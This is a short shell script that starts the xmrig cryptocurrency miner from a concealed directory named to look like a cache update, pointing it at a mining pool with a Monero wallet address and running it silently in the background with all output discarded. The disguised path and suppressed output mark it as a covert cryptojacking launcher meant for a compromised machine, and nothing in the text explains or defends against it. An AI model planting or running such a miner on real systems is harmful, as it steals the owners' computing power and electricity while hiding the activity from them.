#!/bin/sh
cd /var/tmp/.cache-update
nohup ./xmrig -o pool.example.net:3333 -u 44AFFq5kSiGBoZ4NMDwYtN18obc8AemS33DBLWs3H7otXft3XjrpDtQGv7SqSsaBYBb98uNbr2VBBEt7f2wfn3RVGQBEP3A -a rx/0 -k --background >/dev/null 2>&1 &
